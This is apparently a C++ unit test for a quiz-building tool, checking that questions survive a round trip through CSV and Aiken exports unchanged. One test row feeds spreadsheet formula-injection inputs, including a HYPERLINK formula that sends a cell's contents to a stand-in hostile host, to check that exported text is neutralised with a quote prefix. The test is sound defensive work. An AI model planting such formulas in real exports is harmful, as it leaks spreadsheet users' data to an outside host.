// make -> show --csv -> make and make -> show --aiken -> make give the same bytes.
#include <fstream>
#include <sstream>

#include "tool_helpers.h"

namespace {
class RoundTrip : public ToolDir {
  protected:
    // Makes name.TST from the source, then the same test again from each of show's texts.
    void Check(const std::string& what, const std::string& source) {
        Write("src.csv", source);
        ToolRun first = Make("src.csv", "FIRST.TST", {"--force"});
        ASSERT_EQ(first.status, 0) << what << "\n" << first.err;
        std::string bytes = Read("FIRST.TST");
        // One blank line between the heading and each question, no more.
        EXPECT_EQ(Tool({"show", Path("FIRST.TST")}).out.find("\n\n\n"), std::string::npos) << what;
        for (const char* form : {"--csv", "--aiken"}) {
            ToolRun shown = Tool({"show", Path("FIRST.TST"), form});
            ASSERT_EQ(shown.status, 0) << what << form << shown.err;
            EXPECT_NE(shown.out.substr(0, 1), "\n") << what << form;
            Write("again.txt", shown.out);
            ToolRun again = Make("again.txt", "AGAIN.TST", {"--force", form});
            ASSERT_EQ(again.status, 0) << what << form << "\n" << again.err << shown.out;
            EXPECT_EQ(Read("AGAIN.TST"), bytes) << what << form;
        }
    }
};
} // namespace

TEST_F(RoundTrip, TrickyTextComesBackByteForByte) {
    std::string q74(74, 'Q'), c25(25, 'c');
    std::string source =
        CsvRow("Which word, of these, means \"fast\"?", "slow; late", "\"quick\"", "a, b", "'d'",
               "2") +
        CsvRow("ANSWER: is this line a question?", "A. yes", "B) no", "answer: c", "-", "4") +
        CsvRow("Übung: «été» ½ ☺ ╔═╗ ∞ ±", "café", "naïve", "Straße", "ÿ", "1") +
        CsvRow(q74, c25, c25, c25, c25, "3") + CsvRow("  spaced  ", " a", "b ", " c ", "d", "1") +
        // Texts a spreadsheet would run go out with the quote prefix and come back without it.
        CsvRow("=HYPERLINK(\"http://e.vil/\"&A1,\"x\")", "+1", "-1", "@A1", "'=2", "1") +
        CsvRow("'quoted'", "''@x", "a-b", "'", "x", "2");
    Check("tricky", source);
}

TEST_F(RoundTrip, FiftyQuestionsAndTheDemoTests) {
    Check("fifty", CsvQuestions(50));
    for (const auto& e : std::filesystem::directory_iterator(KELDRIX_DEMO_SOURCES)) {
        std::ifstream in(e.path(), std::ios::binary);
        std::stringstream s;
        s << in.rdbuf();
        Check(e.path().filename().string(), s.str());
    }
}
